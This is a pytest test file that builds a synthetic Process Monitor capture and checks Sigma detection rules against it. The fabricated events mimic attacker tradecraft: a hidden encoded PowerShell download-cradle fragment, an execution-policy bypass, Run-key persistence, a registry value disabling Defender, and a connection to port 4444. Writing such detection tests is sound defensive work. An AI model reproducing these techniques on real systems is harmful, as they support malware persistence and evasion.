"""Hunting with Sigma rules: small hand-written rules over generated
captures. Every expected match list comes from a plain Python evaluation
over the dict read of the same capture (the `sigma_events` reading of the
mapping below and a predicate per case), not from the hunt engine."""

import base64
import ipaddress
import json
import re
import struct
import subprocess
import sys
import zlib

import pytest

pytest.importorskip("sigma")
pa = pytest.importorskip("pyarrow")

import vantrel_reader  # noqa: E402
from vantrel_reader import hunt  # noqa: E402
from vantrel_reader.cli import main  # noqa: E402

from pml_writer import (  # noqa: E402
    EC_FILE_SYSTEM,
    EC_NETWORK,
    EC_PROCESS,
    EC_REGISTRY,
    REG_BINARY,
    REG_DWORD,
    REG_EXPAND_SZ,
    REG_QWORD,
    REG_SZ,
    PmlWriter,
    filetime,
    fs_create_tail,
    fs_detail,
    fs_rename_tail,
    io_create,
    load_image,
    network_detail,
    process_exit,
    process_start,
    reg_detail,
    reg_open_key,
    reg_set_value,
)

T0 = filetime('2024-05-01T10:00:00Z')
SUCCESS, ACCESS_DENIED = 0, 0xC0000022
PROCESS_EXIT, LOAD_IMAGE, PROCESS_START = 2, 5, 7
REG_CREATE, REG_SET, REG_DELETE_KEY, REG_DELETE_VALUE = 1, 4, 9, 10
FS_CREATE, FS_SET_INFO = 20, 26
NET_SEND, NET_ACCEPT, NET_CONNECT = 2, 4, 5
SYS32 = 'C:\\Windows\\System32'
TEMP = 'C:\\Users\\bob\\AppData\\Local\\Temp'
RUN = 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run'
ENC = base64.b64encode('IEX (New-Object Net.WebClient)'.encode('utf-16-le')).decode()


class Builder:
    def __init__(self):
        self.w = PmlWriter(computer_name='WS-BOB')
        self.t = T0
        self.procs = {}

    def proc(
        self,
        key,
        pid,
        image,
        cmd,
        parent=None,
        user='CORP\\bob',
        integrity='Medium',
        company='',
        description='',
        version='',
    ):
        pidx, ppid = self.procs[parent] if parent else (0xFFFFFFFF, 600)
        idx = self.w.add_process(
            process_id=pid,
            parent_process_id=ppid,
            parent_process_index=pidx,
            integrity=integrity,
            user=user,
            process_name=image.rsplit('\\', 1)[-1],
            image_path=image,
            command_line=cmd,
            company=company,
            description=description,
            version=version,
        )
        self.procs[key] = (idx, pid)
        return idx

    def ev(self, key, cls, op, detail=b'', result=SUCCESS, extra=None):
        self.t += 10_000
        return self.w.add_event(
            self.procs[key][0],
            cls,
            op,
            thread_id=1,
            timestamp=self.t,
            result=result,
            detail=detail,
            extra=extra,
        )

    def start(self, key, cwd='C:\\Users\\bob\\'):
        idx, _ = self.procs[key]
        p = self.w.processes[idx]
        parent_pid = p.parent_process_id
        cmd = self.w.strings[p.command_line][0][:-2].decode('utf-16-le')
        return self.ev(key, EC_PROCESS, PROCESS_START, process_start(parent_pid, cmd, cwd))

    def create(self, key, path, opened, result=SUCCESS):
        return self.ev(
            key,
            EC_FILE_SYSTEM,
            FS_CREATE,
            fs_detail(
                path, io=io_create(8, 5 if opened != 1 else 1), tail=fs_create_tail(0x12019F)
            ),
            result,
            extra=struct.pack('<I', opened),
        )

    def reg_set(self, key, path, typ, data, result=SUCCESS):
        return self.ev(key, EC_REGISTRY, REG_SET, reg_set_value(path, typ, data), result)

    def net(self, key, op, src, sport, dst, dport, tcp=True):
        return self.ev(key, EC_NETWORK, op, network_detail(src, sport, dst, dport, tcp=tcp))


def build_main():
    b = Builder()
    b.proc(
        'explorer',
        4000,
        'C:\\Windows\\explorer.exe',
        'C:\\Windows\\Explorer.EXE',
        company='Microsoft Corporation',
        description='Windows Explorer',
    )
    b.proc(
        'cmd',
        4100,
        SYS32 + '\\cmd.exe',
        'cmd.exe /c "echo 100% done_now"',
        'explorer',
        company='Microsoft Corporation',
        description='Windows Command Processor',
        version='10.0.19041.1',
    )
    b.proc(
        'ps',
        4200,
        SYS32 + '\\WindowsPowerShell\\v1.0\\powershell.exe',
        f'powershell.exe -nop -w hidden -enc {ENC}',
        'cmd',
        integrity='High',
        company='Microsoft Corporation',
        description='Windows PowerShell',
    )
    b.proc(
        'ps2',
        4210,
        SYS32 + '\\WindowsPowerShell\\v1.0\\powershell.exe',
        'powershell.exe /EncodedCommand abc -ExecutionPolicy Bypass SUVYIChOZXc=',
        'cmd',
    )
    b.proc(
        'ps3',
        4220,
        SYS32 + '\\WindowsPowerShell\\v1.0\\powershell.exe',
        'powershell.exe -c "child"',
        'ps',
    )
    b.proc(
        'rundll',
        4300,
        SYS32 + '\\rundll32.exe',
        'rundll32.exe C:\\Users\\bob\\AppData\\Local\\Temp\\x.dll,Start',
        'ps',
        user='NT AUTHORITY\\SYSTEM',
        integrity='System',
    )
    b.proc('star', 4400, 'C:\\Tools\\a*b?.exe', 'C:\\Tools\\a*b?.exe --literal', 'explorer')
    b.proc(
        'svc',
        4500,
        SYS32 + '\\svchost.exe',
        'svchost.exe -k netsvcs',
        None,
        user='NT AUTHORITY\\SYSTEM',
        integrity='System',
    )
    for key in ('cmd', 'ps', 'ps2', 'ps3', 'rundll', 'star', 'svc'):
        b.start(key, cwd='C:\\Windows\\System32\\' if key == 'svc' else 'C:\\Users\\bob\\')
    b.ev('ps2', EC_PROCESS, PROCESS_EXIT, process_exit(0))
    b.ev('rundll', EC_PROCESS, PROCESS_EXIT, process_exit(1))
    for path in (
        SYS32 + '\\ntdll.dll',
        SYS32 + '\\amsi.dll',
        TEMP + '\\x.dll',
        'C:\\Windows\\assembly\\System.Management.Automation.ni.dll',
    ):
        b.ev('ps', EC_PROCESS, LOAD_IMAGE, load_image(0x7FF000000000, 0x1000, path))
    b.ev('rundll', EC_PROCESS, LOAD_IMAGE, load_image(0x7FF000000000, 0x1000, TEMP + '\\x.dll'))
    # files: created, opened, failed; delete, rename, times
    b.create('ps', TEMP + '\\payload.exe', 2)
    b.create('ps', TEMP + '\\notes.txt', 3)
    b.create('ps', 'C:\\Users\\bob\\Documents\\report.docx', 1)
    b.create('cmd', 'C:\\Windows\\System32\\drivers\\etc\\hosts', 1)
    b.create('ps', 'C:\\Windows\\System32\\evil.exe', 2, result=ACCESS_DENIED)
    b.create('rundll', 'C:\\ProgramData\\Start Menu\\Programs\\Startup\\run.lnk', 2)
    b.ev(
        'ps', EC_FILE_SYSTEM, FS_SET_INFO, fs_detail(TEMP + '\\notes.txt', sub_op=13, tail=b'\x01')
    )
    b.ev('ps', EC_FILE_SYSTEM, FS_SET_INFO, fs_detail(TEMP + '\\keep.txt', sub_op=13, tail=b'\x00'))
    b.ev(
        'ps',
        EC_FILE_SYSTEM,
        FS_SET_INFO,
        fs_detail(TEMP + '\\dl.partial', sub_op=10, tail=fs_rename_tail('svchost.exe')),
    )
    b.ev(
        'ps',
        EC_FILE_SYSTEM,
        FS_SET_INFO,
        fs_detail(TEMP + '\\payload.exe', sub_op=4, tail=bytes(40)),
    )
    # registry
    b.reg_set('ps', RUN + '\\Updater', REG_SZ, TEMP + '\\payload.exe /q')
    b.reg_set(
        'ps',
        'HKLM\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\DisableAntiSpyware',
        REG_DWORD,
        1,
    )
    b.reg_set(
        'ps', '\\REGISTRY\\MACHINE\\SYSTEM\\CurrentControlSet\\Services\\evil\\Start', REG_DWORD, 2
    )
    b.reg_set('ps', 'HKLM\\SOFTWARE\\Test\\Blob', REG_BINARY, b'\x01\x02')
    b.reg_set('ps', 'HKLM\\SOFTWARE\\Test\\Q', REG_QWORD, 5)
    b.reg_set('ps', 'HKLM\\SOFTWARE\\Test\\Empty', REG_SZ, b'')
    b.reg_set('cmd', 'HKCU\\Environment\\windir', REG_EXPAND_SZ, '%TEMP%\\x.exe')
    b.reg_set('cmd', RUN + '\\Denied', REG_SZ, 'x', result=ACCESS_DENIED)
    b.ev(
        'ps',
        EC_REGISTRY,
        REG_CREATE,
        reg_open_key('HKLM\\SOFTWARE\\Evil', 0xF003F, create=True),
        extra=struct.pack('<II', 0xF003F, 1),
    )
    b.ev(
        'ps',
        EC_REGISTRY,
        REG_CREATE,
        reg_open_key('HKLM\\SOFTWARE\\Old', 0xF003F, create=True),
        extra=struct.pack('<II', 0xF003F, 2),
    )
    b.ev('ps', EC_REGISTRY, REG_DELETE_KEY, reg_detail(REG_DELETE_KEY, 'HKLM\\SOFTWARE\\Evil'))
    b.ev('cmd', EC_REGISTRY, REG_DELETE_VALUE, reg_detail(REG_DELETE_VALUE, RUN + '\\OneDrive'))
    # network: numeric endpoints, one named host, UDP, an inbound accept
    b.net('ps', NET_CONNECT, '10.0.0.5', 50000, '203.0.113.9', 443)
    b.net('ps', NET_CONNECT, '10.0.0.5', 50001, '10.1.2.3', 8080)
    b.net('rundll', NET_CONNECT, '10.0.0.5', 50002, '198.51.100.20', 4444)
    b.net('svc', NET_SEND, '10.0.0.5', 50003, '10.0.0.1', 53, tcp=False)
    b.net('svc', NET_ACCEPT, '10.0.0.5', 3389, '192.168.7.7', 51515)
    b.net('ps', NET_CONNECT, '2001:db8::5', 50004, '2001:db8:ff::9', 443)
    b.net('cmd', NET_CONNECT, '10.0.0.5', 50005, '93.184.216.34', 80)
    b.w.add_host('93.184.216.34', 'example.com')
    b.w.add_port(80, 'http')
    return b.w


# -- the test's own reading of the documented mapping ------------------------------

HIVES = [('\\REGISTRY\\MACHINE', 'HKLM'), ('\\REGISTRY\\USER', 'HKU')]


def _key(path):
    for long, short in HIVES:
        if path.upper().startswith(long + '\\'):
            return short + path[len(long) :]
    return path


def _details(d):
    t = d.get('Type')
    if d.get('Length') == '0':
        return '(Empty)'
    if t == 'REG_DWORD':
        return 'DWORD (0x%08x)' % d['Data']
    if t == 'REG_BINARY':
        return 'Binary Data'
    if t in ('REG_SZ', 'REG_EXPAND_SZ'):
        return d.get('Data')
    return None


# The addresses `build_main` records names for (add_host).
NAMED = {'example.com': '93.184.216.34'}


def _endpoint(text):
    host, port = text.rsplit(':', 1)
    port = {'http': 80, 'https': 443}.get(port, port)
    try:
        ip = str(ipaddress.ip_address(host))
        return ip, None, int(port)
    except ValueError:  # a recorded name: the address is still the event's
        return NAMED[host], host, int(port)


def sigma_events(path):
    """(event_index, log sources, Sigma fields) for every event."""
    out = []
    with vantrel_reader.open(path) as cap:
        procs = {p['process_index']: p for p in cap.processes()}
        fields = [
            'operation',
            'result',
            'category',
            'path',
            'detail',
            'process_index',
            'pid',
            'parent_pid',
            'image_path',
            'command_line',
            'user',
            'integrity',
            'company',
            'description',
            'version',
        ]
        for ev in cap.events(fields=fields):
            if ev['result'] != 'SUCCESS':
                continue
            op, d = ev['operation'], ev['detail']
            base = {'Image': ev['image_path'], 'ProcessId': ev['pid'], 'User': ev['user']}
            srcs, f = set(), dict(base)
            if op == 'Process Start':
                parent = procs.get(procs[ev['process_index']]['parent_process_index'], {})
                srcs.add('process_creation')
                f.update(
                    CommandLine=ev['command_line'],
                    ParentProcessId=ev['parent_pid'],
                    IntegrityLevel=ev['integrity'],
                    Company=ev['company'],
                    Description=ev['description'],
                    FileVersion=ev['version'],
                    CurrentDirectory=d.get('Current directory'),
                    ParentImage=parent.get('image_path'),
                    ParentCommandLine=parent.get('command_line'),
                )
            elif op == 'Process Exit':
                srcs.add('process_termination')
            elif op == 'Load Image':
                srcs.add('image_load')
                f['ImageLoaded'] = ev['path']
            elif op == 'CreateFile':
                srcs.add('file_access')
                f.update(TargetFilename=ev['path'], FileName=ev['path'])
                if ev['category'] == 'Write':
                    srcs.add('file_event')
            elif op == 'SetDispositionInformationFile' and d.get('Delete') == 'True':
                srcs.add('file_delete')
                f['TargetFilename'] = ev['path']
            elif op == 'SetRenameInformationFile':
                srcs.add('file_rename')
                f.update(SourceFilename=ev['path'], TargetFilename=d['FileName'])
            elif op == 'SetBasicInformationFile':
                srcs.add('file_change')
                f['TargetFilename'] = ev['path']
            elif op in ('RegSetValue', 'RegCreateKey', 'RegDeleteKey', 'RegDeleteValue'):
                kind = {
                    'RegSetValue': 'SetValue',
                    'RegCreateKey': 'CreateKey',
                    'RegDeleteKey': 'DeleteKey',
                    'RegDeleteValue': 'DeleteValue',
                }[op]
                if kind == 'CreateKey' and d.get('Disposition') != 'REG_CREATED_NEW_KEY':
                    continue
                srcs.update(
                    {
                        'registry_event',
                        {'SetValue': 'registry_set', 'CreateKey': 'registry_add'}.get(
                            kind, 'registry_delete'
                        ),
                    }
                )
                f.update(
                    TargetObject=_key(ev['path']),
                    EventType=kind,
                    Details=_details(d) if kind == 'SetValue' else None,
                )
            elif op in ('TCP Connect', 'TCP Accept', 'UDP Send'):
                srcs.add('network_connection')
                src, dst = ev['path'].split(' -> ')
                sip, shost, sport = _endpoint(src)
                dip, dhost, dport = _endpoint(dst)
                f.update(
                    Protocol=op[:3].lower(),
                    Initiated='false' if 'Accept' in op else 'true',
                    SourceIp=sip,
                    SourceHostname=shost,
                    SourcePort=sport,
                    DestinationIp=dip,
                    DestinationHostname=dhost,
                    DestinationPort=dport,
                )
            if srcs:
                out.append((ev['event_index'], srcs, {k: v for k, v in f.items() if v is not None}))
    return out


def low(e, name):
    v = e.get(name)
    return None if v is None else str(v).lower()


def has(e, name, pred):
    v = low(e, name)
    return v is not None and pred(v)


def wildcard(pattern):
    """A Sigma plain value as a Python regex (test's own translation)."""
    out, i = '', 0
    while i < len(pattern):
        c = pattern[i]
        if c == '\\' and i + 1 < len(pattern) and pattern[i + 1] in '*?\\':
            out += re.escape(pattern[i + 1])
            i += 2
            continue
        out += '.*' if c == '*' else '.' if c == '?' else re.escape(c)
        i += 1
    return re.compile(out, re.I | re.S)


def wc(e, name, pattern):
    v = e.get(name)
    return v is not None and wildcard(pattern).fullmatch(str(v)) is not None


# (name, log source, detection YAML, predicate over the Sigma fields)
CASES = [
    (
        'plain equals any case',
        'process_creation',
        "sel: {Image: 'c:\\windows\\system32\\CMD.EXE'}\n",
        lambda e: low(e, 'Image') == 'c:\\windows\\system32\\cmd.exe',
    ),
    (
        'wildcard star and question',
        'process_creation',
        "sel: {Image: 'C:\\Windows\\Sys*\\r?ndll32.exe'}\n",
        lambda e: wc(e, 'Image', 'C:\\Windows\\Sys*\\r?ndll32.exe'),
    ),
    (
        'escaped star is literal',
        'process_creation',
        "sel: {Image: 'C:\\Windows\\*\\r?ndll32.exe'}\n",
        lambda e: wc(e, 'Image', 'C:\\Windows\\*\\r?ndll32.exe'),
    ),
    (
        'escaped wildcards',
        'process_creation',
        "sel: {Image: 'C:\\Tools\\a\\*b\\?.exe'}\n",
        lambda e: e.get('Image') == 'C:\\Tools\\a*b?.exe',
    ),
    (
        'unescaped wildcards in value',
        'process_creation',
        "sel: {Image: 'C:\\Tools\\a*b?.exe'}\n",
        lambda e: wc(e, 'Image', 'C:\\Tools\\a*b?.exe'),
    ),
    (
        'double backslash',
        'process_creation',
        "sel: {CommandLine|contains: 'Temp\\\\x.dll'}\n",
        lambda e: has(e, 'CommandLine', lambda v: 'temp\\x.dll' in v),
    ),
    (
        'percent and underscore literal',
        'process_creation',
        "sel: {CommandLine|contains: '100% done_now'}\n",
        lambda e: has(e, 'CommandLine', lambda v: '100% done_now' in v),
    ),
    (
        'percent is not a wildcard',
        'process_creation',
        "sel: {CommandLine|contains: '1%0'}\n",
        lambda e: has(e, 'CommandLine', lambda v: '1%0' in v),
    ),
    (
        'contains',
        'process_creation',
        "sel: {CommandLine|contains: ' -W HIDDEN'}\n",
        lambda e: has(e, 'CommandLine', lambda v: ' -w hidden' in v),
    ),
    (
        'startswith',
        'process_creation',
        "sel: {CommandLine|startswith: 'POWERSHELL'}\n",
        lambda e: has(e, 'CommandLine', lambda v: v.startswith('powershell')),
    ),
    (
        'endswith list',
        'process_creation',
        "sel: {Image|endswith: ['\\rundll32.exe', '\\cmd.exe']}\n",
        lambda e: has(e, 'Image', lambda v: v.endswith(('\\rundll32.exe', '\\cmd.exe'))),
    ),
    (
        'contains all',
        'process_creation',
        "sel: {CommandLine|contains|all: ['-nop', 'hidden']}\n",
        lambda e: has(e, 'CommandLine', lambda v: '-nop' in v and 'hidden' in v),
    ),
    (
        'windash',
        'process_creation',
        "sel: {CommandLine|windash|contains: ' -encodedcommand '}\n",
        lambda e: has(
            e,
            'CommandLine',
            lambda v: any(f' {d}encodedcommand ' in v for d in '-/\u2013\u2014\u2015'),
        ),
    ),
    (
        'base64',
        'process_creation',
        "sel: {CommandLine|base64|contains: 'IEX (New'}\n",
        lambda e: has(
            e, 'CommandLine', lambda v: base64.b64encode(b'IEX (New').decode().lower() in v
        ),
    ),
    (
        'wide base64offset',
        'process_creation',
        "sel: {CommandLine|wide|base64offset|contains: 'Net.WebClient'}\n",
        lambda e: has(
            e,
            'CommandLine',
            lambda v: (
                'IEX (New-Object Net.WebClient)'.lower()
                in base64.b64decode(ENC).decode('utf-16-le').lower()
                and ENC.lower() in v
            ),
        ),
    ),
    (
        'utf16le base64offset',
        'process_creation',
        "sel: {CommandLine|utf16le|base64offset|contains: 'New-Object'}\n",
        lambda e: has(e, 'CommandLine', lambda v: ENC.lower() in v),
    ),
    (
        'utf16 with bom, no match',
        'process_creation',
        "sel: {CommandLine|utf16|base64|contains: 'IEX'}\n",
        lambda e: False,
    ),
    (
        're case sensitive',
        'process_creation',
        "sel: {CommandLine|re: 'Policy B.pass'}\n",
        lambda e: re.search('Policy B.pass', e.get('CommandLine', '')) is not None,
    ),
    (
        're no match without i',
        'process_creation',
        "sel: {CommandLine|re: 'policy bypass'}\n",
        lambda e: re.search('policy bypass', e.get('CommandLine', '')) is not None,
    ),
    (
        're i flag',
        'process_creation',
        "sel: {CommandLine|re|i: 'policy\\s+bypass'}\n",
        lambda e: re.search('policy\\s+bypass', e.get('CommandLine', ''), re.I) is not None,
    ),
    (
        're m flag',
        'process_creation',
        "sel: {CommandLine|re|m: '^svchost'}\n",
        lambda e: re.search('^svchost', e.get('CommandLine', ''), re.M) is not None,
    ),
    (
        're s flag',
        'process_creation',
        "sel: {CommandLine|re|s: 'rundll32.exe.*Start$'}\n",
        lambda e: re.search('rundll32.exe.*Start$', e.get('CommandLine', ''), re.S) is not None,
    ),
    (
        're alternation and class',
        'process_creation',
        "sel: {CommandLine|re: '(?:-enc|/EncodedCommand)\\s+[A-Za-z0-9+/=]{3,}'}\n",
        lambda e: (
            re.search('(?:-enc|/EncodedCommand)\\s+[A-Za-z0-9+/=]{3,}', e.get('CommandLine', ''))
            is not None
        ),
    ),
    (
        'cased',
        'process_creation',
        "sel: {CommandLine|cased|contains: 'Bypass'}\n",
        lambda e: 'Bypass' in e.get('CommandLine', ''),
    ),
    (
        'cased no match',
        'process_creation',
        "sel: {CommandLine|cased|contains: 'BYPASS'}\n",
        lambda e: 'BYPASS' in e.get('CommandLine', ''),
    ),
    (
        'numbers lt gte',
        'process_creation',
        "sel: {ProcessId|gte: 4200, ParentProcessId|lt: 4200}\n",
        lambda e: e['ProcessId'] >= 4200 and e['ParentProcessId'] < 4200,
    ),
    (
        'number equals',
        'process_creation',
        "sel: {ProcessId: 4300}\n",
        lambda e: e['ProcessId'] == 4300,
    ),
    (
        'lte gt',
        'process_creation',
        "sel: {ProcessId|gt: 4100, ParentProcessId|lte: 4100}\n",
        lambda e: e['ProcessId'] > 4100 and e['ParentProcessId'] <= 4100,
    ),
    (
        'parent fields',
        'process_creation',
        "sel: {ParentImage|endswith: '\\powershell.exe', ParentCommandLine|contains: '-enc'}\n",
        lambda e: (
            has(e, 'ParentImage', lambda v: v.endswith('\\powershell.exe'))
            and has(e, 'ParentCommandLine', lambda v: '-enc' in v)
        ),
    ),
    (
        'user integrity cwd',
        'process_creation',
        "sel: {User|contains: 'AUTHORI', IntegrityLevel: System, "
        "CurrentDirectory: 'C:\\Users\\bob\\'}\n",
        lambda e: (
            has(e, 'User', lambda v: 'authori' in v)
            and low(e, 'IntegrityLevel') == 'system'
            and low(e, 'CurrentDirectory') == 'c:\\users\\bob\\'
        ),
    ),
    (
        'company description version',
        'process_creation',
        "sel: {Company|startswith: 'Microsoft', Description|contains: 'Command', "
        "FileVersion|startswith: '10.'}\n",
        lambda e: (
            has(e, 'Company', lambda v: v.startswith('microsoft'))
            and has(e, 'Description', lambda v: 'command' in v)
            and has(e, 'FileVersion', lambda v: v.startswith('10.'))
        ),
    ),
    (
        'null value',
        'process_creation',
        "sel: {Company: null}\n",
        lambda e: e.get('Company') in (None, ''),
    ),
    (
        'exists true on missing field',
        'process_creation',
        "sel: {Hashes|exists: true}\n",
        lambda e: False,
    ),
    (
        'exists false on missing field',
        'process_creation',
        "sel: {Hashes|exists: false, Image|endswith: '.exe'}\n",
        lambda e: has(e, 'Image', lambda v: v.endswith('.exe')),
    ),
    (
        'missing field equals',
        'process_creation',
        "sel: {OriginalFileName: 'cmd.exe', Image|endswith: 'cmd.exe'}\n",
        lambda e: False,
    ),
    (
        'negated missing field',
        'process_creation',
        "sel: {Image|endswith: 'cmd.exe'}\nfilter: {OriginalFileName: 'x'}\n",
        lambda e: has(e, 'Image', lambda v: v.endswith('cmd.exe')),
        'sel and not filter',
    ),
    (
        'negated filter',
        'process_creation',
        "sel: {Image|endswith: '\\powershell.exe'}\nfilter: {CommandLine|contains: 'bypass'}\n",
        lambda e: (
            has(e, 'Image', lambda v: v.endswith('\\powershell.exe'))
            and not has(e, 'CommandLine', lambda v: 'bypass' in v)
        ),
        'sel and not filter',
    ),
    (
        'fieldref',
        'process_creation',
        "sel: {Image|fieldref: ParentImage}\n",
        lambda e: e.get('ParentImage') is not None and low(e, 'Image') == low(e, 'ParentImage'),
    ),
    (
        'one of pattern',
        'process_creation',
        "sel_a: {Image|endswith: '\\cmd.exe'}\nsel_b: {Image|endswith: '\\svchost.exe'}\n"
        "other: {Image|contains: 'Tools'}\n",
        lambda e: has(e, 'Image', lambda v: v.endswith(('\\cmd.exe', '\\svchost.exe'))),
        '1 of sel_*',
    ),
    (
        'all of pattern',
        'process_creation',
        "sel_a: {Image|endswith: '\\powershell.exe'}\nsel_b: {CommandLine|contains: 'bypass'}\n",
        lambda e: (
            has(e, 'Image', lambda v: v.endswith('\\powershell.exe'))
            and has(e, 'CommandLine', lambda v: 'bypass' in v)
        ),
        'all of sel_*',
    ),
    (
        'one of them',
        'process_creation',
        "a: {ProcessId: 4100}\nb: {ProcessId: 4500}\n",
        lambda e: e['ProcessId'] in (4100, 4500),
        '1 of them',
    ),
    (
        'all of them',
        'process_creation',
        "a: {ProcessId: 4100}\nb: {Image|endswith: 'cmd.exe'}\n",
        lambda e: e['ProcessId'] == 4100,
        'all of them',
    ),
    (
        'parentheses and or not',
        'process_creation',
        "a: {ProcessId: 4100}\nb: {ProcessId: 4500}\nc: {User|contains: 'SYSTEM'}\n",
        lambda e: e['ProcessId'] in (4100, 4500) and 'system' not in low(e, 'User'),
        '(a or b) and not c',
    ),
    (
        'keyword',
        'process_creation',
        "keywords: ['netsvcs']\n",
        lambda e: any('netsvcs' in str(v).lower() for v in e.values()),
        'keywords',
    ),
    (
        'keyword list with wildcard',
        'process_creation',
        "keywords: ['*enc*', 'a\\*b']\n",
        lambda e: any('enc' in str(v).lower() or 'a*b' in str(v).lower() for v in e.values()),
        'keywords',
    ),
    (
        'process termination',
        'process_termination',
        "sel: {Image|endswith: '.exe', User|contains: 'bob', ProcessId|lt: 4300}\n",
        lambda e: (
            has(e, 'Image', lambda v: v.endswith('.exe'))
            and has(e, 'User', lambda v: 'bob' in v)
            and e['ProcessId'] < 4300
        ),
    ),
    (
        'image load',
        'image_load',
        "sel: {ImageLoaded|endswith: ['\\amsi.dll', '\\x.dll'], Image|contains: 'powershell'}\n",
        lambda e: (
            has(e, 'ImageLoaded', lambda v: v.endswith(('\\amsi.dll', '\\x.dll')))
            and has(e, 'Image', lambda v: 'powershell' in v)
        ),
    ),
    ('image load no signature field', 'image_load', "sel: {Signed: 'false'}\n", lambda e: False),
    (
        'file event',
        'file_event',
        "sel: {TargetFilename|endswith: '.exe'}\n",
        lambda e: has(e, 'TargetFilename', lambda v: v.endswith('.exe')),
    ),
    (
        'file event startup',
        'file_event',
        "sel: {TargetFilename|contains: '\\Start Menu\\Programs\\Startup\\', "
        "Image|endswith: '\\rundll32.exe', ProcessId: 4300}\n",
        lambda e: (
            has(e, 'TargetFilename', lambda v: '\\start menu\\programs\\startup\\' in v)
            and has(e, 'Image', lambda v: v.endswith('\\rundll32.exe'))
            and e['ProcessId'] == 4300
        ),
    ),
    (
        'file access',
        'file_access',
        "sel: {FileName|endswith: '\\hosts'}\n",
        lambda e: has(e, 'FileName', lambda v: v.endswith('\\hosts')),
    ),
    (
        'file access any',
        'file_access',
        "sel: {TargetFilename|contains: '\\'}\n",
        lambda e: 'TargetFilename' in e,
    ),
    (
        'file delete',
        'file_delete',
        "sel: {TargetFilename|contains: '\\Temp\\'}\n",
        lambda e: has(e, 'TargetFilename', lambda v: '\\temp\\' in v),
    ),
    (
        'file rename',
        'file_rename',
        "sel: {SourceFilename|endswith: '.partial', TargetFilename|endswith: '\\svchost.exe'}\n",
        lambda e: (
            has(e, 'SourceFilename', lambda v: v.endswith('.partial'))
            and has(e, 'TargetFilename', lambda v: v.endswith('\\svchost.exe'))
        ),
    ),
    (
        'file change',
        'file_change',
        "sel: {TargetFilename|endswith: '.exe', User|contains: bob}\n",
        lambda e: (
            has(e, 'TargetFilename', lambda v: v.endswith('.exe'))
            and has(e, 'User', lambda v: 'bob' in v)
        ),
    ),
    (
        'registry set run',
        'registry_set',
        "sel: {TargetObject|contains: '\\CurrentVersion\\Run\\', Details|contains: '\\Temp\\', "
        "EventType: SetValue}\n",
        lambda e: (
            has(e, 'TargetObject', lambda v: '\\currentversion\\run\\' in v)
            and has(e, 'Details', lambda v: '\\temp\\' in v)
        ),
    ),
    (
        'registry dword details',
        'registry_set',
        "sel: {TargetObject|startswith: 'HKLM\\', Details: 'DWORD (0x00000001)'}\n",
        lambda e: (
            has(e, 'TargetObject', lambda v: v.startswith('hklm\\'))
            and e.get('Details') == 'DWORD (0x00000001)'
        ),
    ),
    (
        'registry hive from raw path',
        'registry_set',
        "sel: {TargetObject|startswith: 'HKLM\\SYSTEM\\', Details|endswith: '2)'}\n",
        lambda e: (
            has(e, 'TargetObject', lambda v: v.startswith('hklm\\system\\'))
            and has(e, 'Details', lambda v: v.endswith('2)'))
        ),
    ),
    (
        'registry binary empty expand',
        'registry_set',
        "sel: {Details: ['Binary Data', '(Empty)', '%TEMP%\\x.exe']}\n",
        lambda e: e.get('Details') in ('Binary Data', '(Empty)', '%TEMP%\\x.exe'),
    ),
    (
        'registry qword details absent',
        'registry_set',
        "sel: {TargetObject|endswith: '\\Q'}\nfilter: {Details|exists: true}\n",
        lambda e: has(e, 'TargetObject', lambda v: v.endswith('\\q')) and 'Details' not in e,
        'sel and not filter',
    ),
    (
        'registry add',
        'registry_add',
        "sel: {EventType: CreateKey, TargetObject|startswith: 'HKLM'}\n",
        lambda e: (
            e['EventType'] == 'CreateKey' and has(e, 'TargetObject', lambda v: v.startswith('hklm'))
        ),
    ),
    (
        'registry delete',
        'registry_delete',
        "sel: {EventType: [DeleteKey, DeleteValue]}\n",
        lambda e: e['EventType'] in ('DeleteKey', 'DeleteValue'),
    ),
    (
        'registry event',
        'registry_event',
        "sel: {TargetObject|contains: 'evil'}\n",
        lambda e: has(e, 'TargetObject', lambda v: 'evil' in v),
    ),
    (
        'network cidr',
        'network_connection',
        "sel: {Initiated: 'true'}\nfilter: {DestinationIp|cidr: ['10.0.0.0/8', '192.168.0.0/16', "
        "'2001:db8::/48']}\n",
        lambda e: (
            e['Initiated'] == 'true'
            and not (
                'DestinationIp' in e
                and any(
                    ipaddress.ip_address(e['DestinationIp']) in ipaddress.ip_network(n)
                    for n in ('10.0.0.0/8', '192.168.0.0/16', '2001:db8::/48')
                )
            )
        ),
        'sel and not filter',
    ),
    (
        'network ipv6 cidr',
        'network_connection',
        "sel: {DestinationIp|cidr: '2001:db8:ff::/48'}\n",
        lambda e: (
            'DestinationIp' in e
            and ipaddress.ip_address(e['DestinationIp']) in ipaddress.ip_network('2001:db8:ff::/48')
        ),
    ),
    (
        'network ports and protocol',
        'network_connection',
        "sel: {DestinationPort: [443, 4444, 80], Protocol: tcp, SourcePort|gte: 50000}\n",
        lambda e: (
            e['DestinationPort'] in (443, 4444, 80)
            and e['Protocol'] == 'tcp'
            and e['SourcePort'] >= 50000
        ),
    ),
    (
        'network port as text',
        'network_connection',
        "sel: {DestinationPort: '44*'}\n",
        lambda e: str(e['DestinationPort']).startswith('44'),
    ),
    (
        'network hostname and source',
        'network_connection',
        "sel: {DestinationHostname|endswith: '.com', SourceIp: 10.0.0.5, SourceHostname|exists: false}\n",
        lambda e: (
            has(e, 'DestinationHostname', lambda v: v.endswith('.com'))
            and e.get('SourceIp') == '10.0.0.5'
        ),
    ),
    (
        'network inbound',
        'network_connection',
        "sel: {Initiated: 'false', SourcePort: 3389, User|contains: SYSTEM, Image|endswith: svchost.exe}\n",
        lambda e: (
            e['Initiated'] == 'false'
            and e['SourcePort'] == 3389
            and has(e, 'User', lambda v: 'system' in v)
            and has(e, 'Image', lambda v: v.endswith('svchost.exe'))
        ),
    ),
    (
        'network udp',
        'network_connection',
        "sel: {Protocol: udp, DestinationPort: 53}\n",
        lambda e: e['Protocol'] == 'udp' and e['DestinationPort'] == 53,
    ),
]


def rule_yaml(name, source, detection, condition='sel'):
    body = ''.join('  ' + line + '\n' for line in detection.splitlines())
    return (
        f"title: {name}\nid: 0b8a4c52-0000-4000-8000-{zlib.crc32(name.encode()):012d}\n"
        f"status: test\nlogsource:\n  category: {source}\n  product: windows\n"
        f"detection:\n{body}  condition: {condition}\nlevel: medium\n"
    )


@pytest.fixture(scope='module')
def main_capture(tmp_path_factory):
    path = tmp_path_factory.mktemp('hunt') / 'main.pml'
    build_main().write(path)
    return str(path), sigma_events(str(path))


